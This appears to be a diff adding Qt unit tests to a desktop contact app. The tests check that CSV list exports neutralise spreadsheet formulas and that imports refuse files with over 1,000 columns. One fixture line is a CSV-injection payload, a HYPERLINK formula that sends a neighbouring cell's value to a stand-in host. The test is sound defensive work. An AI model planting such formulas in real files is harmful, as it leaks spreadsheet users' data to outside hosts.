@@ -8,6 +8,7 @@
 #include "kit/GridExport.h"
 #include "kit/Prompt.h"
 #include "kit/WindowRegistry.h"
+#include "leads/FormLeads.h"
 #include "notes/FormNotes.h"
 #include "safety/Backups.h"
 
@@ -44,6 +45,10 @@ private slots:
     void exportThroughTheDialog();
     void exportOfTheListShown();
     void exportOfTheNotesShownWithCustomerNames();
+    void listExportsGuardFormulas_data();
+    void listExportsGuardFormulas();
+    void dialogRefusesAFileBeyondTheLimits_data();
+    void dialogRefusesAFileBeyondTheLimits();
 
 private:
     QString writeFile(const QString& name, const QByteArray& bytes) const;
@@ -270,6 +275,71 @@ void TestImportDialog::exportOfTheNotesShownWithCustomerNames() {
         expected << (name == QLatin1String("Call back") ? QStringLiteral("Call back|Ann|Lee")
                                                         : name + QStringLiteral("||"));
     QCOMPARE(lines, expected);
+}
+
+void TestImportDialog::listExportsGuardFormulas_data() {
+    QTest::addColumn<int>("kind");
+    QTest::newRow("customers") << int(RecordKind::Customer);
+    QTest::newRow("notes") << int(RecordKind::Note);
+    QTest::newRow("leads") << int(RecordKind::Lead);
+}
+
+void TestImportDialog::listExportsGuardFormulas() {
+    QFETCH(int, kind);
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://x/?\"&B2,\"click\")");
+    RecordList* list = nullptr;
+    if (kind == int(RecordKind::Customer)) {
+        m_env->addCustomer(formula, QStringLiteral("Lee"));
+        list = WindowRegistry::instance().show<FormCustomers>();
+    } else if (kind == int(RecordKind::Note)) {
+        m_env->addNote(0, formula);
+        list = WindowRegistry::instance().show<FormNotes>();
+    } else {
+        m_env->addLead(formula);
+        list = WindowRegistry::instance().show<FormLeads>();
+    }
+    QVERIFY(test::waitForFill(list->grid()));
+    const QString path = m_env->scratchFolder() + QStringLiteral("/list.csv");
+    QCOMPARE(GridExport::write(list->grid(), RecordKind(kind), exchange::ExportFormat::Csv, path), qint64(1));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QByteArray bytes = file.readAll();
+    QVERIFY2(bytes.contains("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\""), bytes.constData());
+    QVERIFY(file.seek(0));
+    exchange::CsvReader reader(&file);
+    exchange::SourceRow row;
+    QVERIFY(reader.next(row) && reader.next(row));
+    QVERIFY2(row.values.contains(formula), qPrintable(row.values.join(QLatin1Char('|'))));
+}
+
+void TestImportDialog::dialogRefusesAFileBeyondTheLimits_data() {
+    QTest::addColumn<QByteArray>("file");
+    QTest::addColumn<QString>("summary");
+    QTest::addColumn<int>("columns"); // shown for mapping
+    QTest::newRow("5,000 columns named in the first record")
+        << QByteArray("First Name,") + QByteArray("x,").repeated(4998) + "x\r\nAnn\r\n"
+        << "The file cannot be read: The record on line 1 has more than 1,000 columns; a file to import may have at "
+           "most 1,000."
+        << 0;
+    QTest::newRow("a record of 1,001 values further on")
+        << QByteArray("First Name,Last Name\r\nAnn,Lee\r\n") + QByteArray("x,").repeated(1000) + "x\r\n"
+        << "The file cannot be imported: The record on line 3 has more than 1,000 columns; a file to import may have "
+           "at most 1,000."
+        << 2;
+}
+
+void TestImportDialog::dialogRefusesAFileBeyondTheLimits() {
+    QFETCH(QByteArray, file);
+    QFETCH(QString, summary);
+    QFETCH(int, columns);
+    QPointer<ImportDialog> dialog = importFile(writeFile(QStringLiteral("wide.csv"), file));
+    QVERIFY(QTest::qWaitForWindowExposed(dialog));
+    QTRY_COMPARE(test::child<QLabel>(dialog, QStringLiteral("ProblemSummary"))->text(), summary);
+    QCOMPARE(test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"))->rowCount(), columns);
+    QVERIFY(!test::child<QPushButton>(dialog, QStringLiteral("ImportButton"))->isEnabled());
+    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("CancelButton")), Qt::LeftButton);
+    QTRY_VERIFY(dialog.isNull());
+    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
 }
 
 QTEST_MAIN(TestImportDialog)
